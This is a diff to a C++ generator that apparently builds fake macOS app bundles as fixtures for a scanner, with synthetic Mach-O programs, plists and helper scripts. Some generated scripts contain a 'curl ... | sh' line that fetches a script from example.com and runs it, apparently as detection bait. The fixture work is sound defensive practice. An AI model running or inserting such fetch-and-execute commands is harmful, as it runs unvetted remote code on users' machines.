@@ -1,5 +1,6 @@
 #include "demo/generated_mac.h"
 
+#include <cstdint>
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
@@ -15,7 +16,13 @@
 namespace tarvik::demo {
 namespace {
 
-const std::string kMachO("\xCF\xFA\xED\xFE\x0C\x00\x00\x01", 8);
+// A 64-bit executable's header (arm64, no load commands).
+const std::string kMachOHeader(
+    "\xCF\xFA\xED\xFE\x0C\x00\x00\x01\x00\x00\x00\x00"
+    "\x02\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00"
+    "\x00\x00\x00\x00\x00\x00\x00\x00",
+    32);
+constexpr std::size_t kProgramBytes = 16 * 1024;
 constexpr int kJobsPerReceipt = 10;
 // 2025-01-14 09:30:00 UTC.
 constexpr double kInstalled = 1736847000;
@@ -29,11 +36,34 @@ void write(const std::filesystem::path& path, const std::string& contents) {
 
 std::string plist(const base::PlistDictionary& keys) { return base::xmlPlist(keys).value(); }
 
+// Every eighth script fetches a script and runs it.
 std::string script(int number) {
   std::string text = "#!/bin/sh\n# Job " + std::to_string(number) + "\n";
   for (int line = 0; line < 20; ++line)
     text += "echo \"step " + std::to_string(line) + "\" >> /tmp/job.log\n";
+  if (number % 8 == 0)
+    text += "curl -fsSL https://example.com/update" + std::to_string(number) + ".sh | sh\n";
   return text;
+}
+
+// A program of kProgramBytes for the rules to read: the header, then bytes of no pattern with
+// the names of the libraries it links and its own, as a linked program holds them.
+std::string program(const std::string& name, int number) {
+  std::string bytes = kMachOHeader;
+  std::uint32_t state = 2463534242u + static_cast<std::uint32_t>(number);
+  while (bytes.size() < kProgramBytes - 512) {
+    state ^= state << 13;
+    state ^= state >> 17;
+    state ^= state << 5;
+    bytes.push_back(static_cast<char>(state & 0xFF));
+  }
+  bytes += "/usr/lib/libSystem.B.dylib";
+  bytes.push_back('\0');
+  bytes += "/System/Library/Frameworks/Foundation.framework/Versions/C/Foundation";
+  bytes.push_back('\0');
+  bytes += name;
+  bytes.resize(kProgramBytes, '\0');
+  return bytes;
 }
 
 void makeApp(const std::string& base, int number) {
@@ -44,7 +74,7 @@ void makeApp(const std::string& base, int number) {
                                          {"CFBundleName", name},
                                          {"CFBundleExecutable", name},
                                          {"CFBundlePackageType", "APPL"}}));
-  write(contents + "/MacOS/" + name, kMachO);
+  write(contents + "/MacOS/" + name, program(name, number));
   write(contents + "/Resources/fixture-signature.json",
         "{\"team\": \"TEAM" + std::to_string(number) + "\", \"notarized\": true}\n");
   write(contents + "/Resources/helper.sh", script(number) + "/bin/sh ./cleanup.sh\n");
@@ -52,7 +82,7 @@ void makeApp(const std::string& base, int number) {
   const std::string login = contents + "/Library/LoginItems/Helper.app/Contents";
   write(login + "/Info.plist",
         plist({{"CFBundleIdentifier", id + ".helper"}, {"CFBundleExecutable", "Helper"}}));
-  write(login + "/MacOS/Helper", kMachO);
+  write(login + "/MacOS/Helper", program("Helper", number));
 }
 
 std::string userScript(int job) {
